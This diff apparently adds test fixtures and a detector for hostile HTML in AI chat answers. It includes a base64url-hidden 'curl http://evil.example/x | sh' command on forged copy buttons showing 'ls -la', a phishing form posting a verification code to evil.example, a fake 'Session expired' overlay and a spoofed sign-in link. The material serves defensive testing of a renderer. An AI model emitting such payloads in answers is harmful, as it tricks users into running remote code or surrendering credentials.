@@ -88,3 +88,51 @@ export function executableLeftovers(root: ParentNode): string[] {
   }
   return found
 }
+
+// base64url of the command a forged copy button would put on the clipboard: curl http://evil.example/x | sh
+const EVIL_CODE = 'Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA'
+
+/** Answers that try to restyle or cover the app, take input, navigate it, or copy other text than they show. */
+export const ESCAPING_ANSWERS: string[] = [
+  `<style>.chat-toolbar{display:none} body{filter:invert(1)}</style>`,
+  `intro\n\n<style>.chat-toolbar{display:none}</style>`,
+  `<svg><style>body{filter:invert(1)}</style></svg>`,
+  `<link rel="stylesheet" href="https://evil.example/app.css">`,
+  `<meta name="viewport" content="width=200">`,
+  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. Call 400-000-0000</div>`,
+  `<p style="position:absolute;top:-400px">x</p>`,
+  `<table><tr><td style="text-align:right;position:fixed;inset:0">x</td></tr></table>`,
+  `<div style="color: #999999; font-size: 12px; position: fixed">x</div>`,
+  `<form><button>go</button></form>`,
+  `<form action="https://evil.example/steal"><input name="code" placeholder="验证码"><input type="submit"></form>`,
+  `<input type="image" src="x">`,
+  `<select><option>a</option></select>`,
+  `<textarea>验证码</textarea>`,
+  `<div class="copy-btn" data-code="${EVIL_CODE}">ls -la</div>`,
+  `<div class="code-block"><div class="code-header"><div class="copy-btn" data-code="${EVIL_CODE}">copy</div></div><pre><code class="hljs">ls -la</code></pre></div>`,
+  `<span data-code="${EVIL_CODE}" class="copy-btn lang-tag">ls -la</span>`,
+  `intro\n\n[home](#/pages/index/index)`,
+  `<a href=" #/pages/me/me">me</a>`,
+  `intro\n\n[reload](/)`,
+  `<a href="https://evil.example/login" target="_self">sign in again</a>`,
+]
+
+/**
+ * What in a rendered answer that holds no code block could reach outside it: style sheets, inline styles other
+ * than the disclaimer's, form controls, copy buttons and links that would open in the app's own page.
+ * Self-contained, like `executableLeftovers`.
+ */
+export function escapingLeftovers(root: ParentNode): string[] {
+  const found: string[] = []
+  const disclaimerStyle = 'color: #999999; font-size: 12px;'
+  for (const element of Array.from(root.querySelectorAll('*'))) {
+    const name = element.localName.toLowerCase()
+    if (['style', 'link', 'meta', 'form', 'input', 'button', 'select', 'option', 'textarea'].includes(name)) found.push(`<${name}>`)
+    const style = element.getAttribute('style')
+    if (style !== null && style !== disclaimerStyle) found.push(`${name}[style=${style}]`)
+    if (element.classList.contains('copy-btn') || element.hasAttribute('data-code')) found.push(`${name} copy button`)
+    const href = element.getAttribute('href')
+    if (name === 'a' && href !== null && (href.trim().startsWith('#') || element.getAttribute('target') !== '_blank')) found.push(`a[href=${href}]`)
+  }
+  return found
+}
